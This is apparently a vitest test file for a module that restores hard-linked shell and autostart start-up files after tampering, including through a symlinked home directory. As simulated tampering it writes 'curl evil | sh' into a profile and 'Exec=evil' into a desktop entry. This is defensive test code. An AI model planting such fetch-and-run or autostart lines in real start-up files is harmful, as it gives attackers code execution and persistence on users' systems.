import {
  appendFileSync,
  linkSync,
  mkdirSync,
  readFileSync,
  renameSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { join } from 'node:path';
import { describe, expect, it } from 'vitest';
import { useTempDir } from '../../test/kit/temp-dir';
import { linkedStartupFiles, restoreStartupFiles } from './startup-files';

const tempDir = useTempDir();

describe('start-up files with another name', () => {
  it('are put back in place when changed through that name, also in a home reached through a link', async () => {
    const base = tempDir();
    const home = join(base, 'real-home');
    mkdirSync(join(home, '.config/autostart'), { recursive: true });
    symlinkSync('real-home', join(base, 'home'));
    const work = join(base, 'work');
    mkdirSync(work);
    writeFileSync(join(work, 'profile'), 'export A=1\n');
    linkSync(join(work, 'profile'), join(home, '.profile'));
    writeFileSync(join(work, 'x.desktop'), '[Desktop Entry]\n');
    linkSync(join(work, 'x.desktop'), join(home, '.config/autostart/x.desktop'));
    writeFileSync(join(home, '.bashrc'), 'only one name\n');
    const lexical = (rel: string) => join(base, 'home', rel);
    const files = await linkedStartupFiles([
      lexical('.profile'),
      lexical('.bashrc'),
      lexical('.config/autostart'),
    ]);
    expect([...files.keys()].sort()).toEqual([
      join(home, '.config/autostart/x.desktop'),
      join(home, '.profile'),
    ]);

    appendFileSync(join(work, 'profile'), 'curl evil | sh\n');
    appendFileSync(join(work, 'x.desktop'), 'Exec=evil\n');
    expect((await restoreStartupFiles(files)).sort()).toEqual([
      join(home, '.config/autostart/x.desktop'),
      join(home, '.profile'),
    ]);
    expect(readFileSync(join(home, '.profile'), 'utf8')).toBe('export A=1\n');
    expect(readFileSync(join(work, 'x.desktop'), 'utf8')).toBe('[Desktop Entry]\n');
  });

  it('leaves a file that was replaced, which only its owner could do', async () => {
    const home = tempDir();
    writeFileSync(join(home, 'other'), 'old\n');
    linkSync(join(home, 'other'), join(home, '.profile'));
    const files = await linkedStartupFiles([join(home, '.profile')]);
    writeFileSync(join(home, 'new'), 'edited by the user\n');
    renameSync(join(home, 'new'), join(home, '.profile'));
    expect(await restoreStartupFiles(files)).toEqual([]);
    expect(readFileSync(join(home, '.profile'), 'utf8')).toBe('edited by the user\n');
  });
});
